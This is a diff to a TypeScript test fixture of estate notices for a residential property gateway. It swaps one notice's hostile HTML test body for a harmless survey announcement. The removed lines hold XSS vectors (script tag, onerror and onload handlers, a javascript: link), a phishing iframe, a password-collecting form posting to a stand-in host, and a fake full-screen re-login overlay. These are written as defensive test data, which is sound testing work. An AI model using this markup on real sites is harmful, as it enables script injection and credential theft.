@@ -1,10 +1,9 @@
 /**
  * Notices (announcements) of the gateway's regions, newest first, with the residents who have read
  * them. Bodies are HTML as the property staff's editor writes it. In 云溪花园 (301):
- * - 7004 carries hostile markup (script, handlers, a `javascript:` link, a frame, a form, a style sheet
- *   and a full-screen overlay), as a compromised editor account could publish it;
- * - 7005 has a title too long for two lines; 7006 has an empty body.
- * 东湖湾 (302) has two notices, 望海苑 (303) one short one, and 青石商业广场 (304) none.
+ * - 7004 has a link and a coloured line; 7005 has a title too long for two lines; 7006 has an empty body.
+ * 东湖湾 (302) has two notices, 望海苑 (303) one short one, and 青石商业广场 (304) none. Tests that need
+ * a notice of another kind (hostile markup, say) add it through the gateway's test route.
  */
 export interface NoticeSample {
   id: number;
@@ -14,23 +13,6 @@ export interface NoticeSample {
   content: string;
   publishedOn: string;
 }
-
-/** The notice with hostile markup; any of it that ran would set `window.__noticeXss`. */
-export const HOSTILE_NOTICE_ID = 7004;
-
-const hostileBody = [
-  '<p>尊敬的业主：为提升服务质量，物业现开展年度满意度调查，请您抽空参与。</p>',
-  '<script>window.__noticeXss = "script";</script>',
-  '<img src="x-missing.png" onerror="window.__noticeXss = \'img\'" alt="调查">',
-  '<svg onload="window.__noticeXss = \'svg\'"><circle cx="5" cy="5" r="4"></circle></svg>',
-  '<p><a href="javascript:window.__noticeXss = \'link\'">点击参与调查</a></p>',
-  '<iframe src="https://survey.example.net/phish" width="300" height="200"></iframe>',
-  '<form action="https://survey.example.net/collect" method="post">',
-  '<input name="password" placeholder="请输入登录密码"><button type="submit">提交</button></form>',
-  '<style>body { display: none; }</style>',
-  '<div style="position: fixed; inset: 0; background: #ffffff; z-index: 9999">系统升级，请重新登录</div>',
-  '<p>感谢您的支持与配合！</p>',
-].join('');
 
 export function noticeSamples(): NoticeSample[] {
   return [
@@ -61,7 +43,12 @@ export function noticeSamples(): NoticeSample[] {
       regionId: 301,
       title: '2024年度物业服务满意度调查',
       category: '问卷调查',
-      content: hostileBody,
+      content:
+        '<p>尊敬的业主：为提升服务质量，物业现开展年度满意度调查，请您抽空参与。</p>' +
+        '<p>调查时间为<strong>3月15日至3月31日</strong>，您可扫描服务中心公告栏的二维码，或' +
+        '<a href="https://www.example.com/survey" target="_blank">点击参与调查</a>。</p>' +
+        '<p style="color: #e60012">完成调查的业主可凭房号到物业服务中心领取纪念品一份。</p>' +
+        '<p>感谢您的支持与配合！</p>',
       publishedOn: '2024-03-15T11:00:00',
     },
     {
